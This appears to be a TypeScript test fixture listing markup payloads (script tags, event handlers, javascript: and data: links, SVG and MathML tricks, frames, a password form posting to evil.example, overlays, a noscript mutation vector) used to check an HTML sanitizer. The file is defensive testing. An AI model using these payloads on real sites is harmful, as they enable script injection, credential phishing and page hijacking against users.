/**
 * Markup that tries to run, leave the body or lay itself over the app: [name, payload]. Every
 * payload that runs bumps `window.pwned`.
 */
export const HOSTILE: [string, string][] = [
  ['a script element', '<p>Hi</p><script>window.pwned++</script>'],
  ['a script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['an event handler on an image', '<img src="x" onerror="window.pwned++">'],
  ['an event handler on text', '<b onmouseover="window.pwned++">hover</b>'],
  ['a body handler', '<body onload="window.pwned++">text</body>'],
  ['a script link', '<a href="javascript:window.pwned++">click</a>'],
  ['a script link with blanks and case', '<a href=" JaVa\tScRiPt:window.pwned++">click</a>'],
  ['an entity-encoded script link', '<a href="&#106;avascript:window.pwned++">click</a>'],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">click</a>'],
  ['a data link with HTML', '<a href="data:text/html,<script>window.pwned++</script>">x</a>'],
  ['a data image of HTML type', '<img src="data:text/html;base64,PHNjcmlwdD4=">'],
  ['a script in SVG', '<svg><script>window.pwned++</script><circle r="5"/></svg>'],
  ['an SVG handler', '<svg onload="window.pwned++"><rect/></svg>'],
  ['an SVG script link', '<svg><a xlink:href="javascript:window.pwned++"><text>x</text></a></svg>'],
  ['a frame', '<iframe src="https://evil.example"></iframe>'],
  ['a frame with inline content', '<iframe srcdoc="<script>window.pwned++</script>"></iframe>'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x.swf">'],
  [
    'a form',
    '<form action="https://evil.example"><input name="password"><button>Go</button></form>',
  ],
  ['a form action on a button', '<button formaction="javascript:window.pwned++">Go</button>'],
  ['a base address', '<base href="https://evil.example/"><a href="x">x</a>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a style sheet', '<style>body { display: none }</style><p>text</p>'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a fixed overlay', '<div style="position: fixed; inset: 0; background: red">fake login</div>'],
  ['an absolute overlay', '<div style="position:absolute;top:0;left:0">over</div>'],
  ['a sticky overlay', '<div style="position: sticky; top: 0">over</div>'],
  ['a huge z-index', '<div style="position: relative; z-index: 2147483647">over</div>'],
  ['a style expression', '<div style="width: expression(window.pwned++)">x</div>'],
  ['a script address in style', '<div style="background: url(javascript:window.pwned++)">x</div>'],
  ['a math element', '<math><mtext><img src=x onerror="window.pwned++"></mtext></math>'],
  [
    'a mutation through noscript',
    '<noscript><p title="</noscript><img src=x onerror=window.pwned++>">',
  ],
];
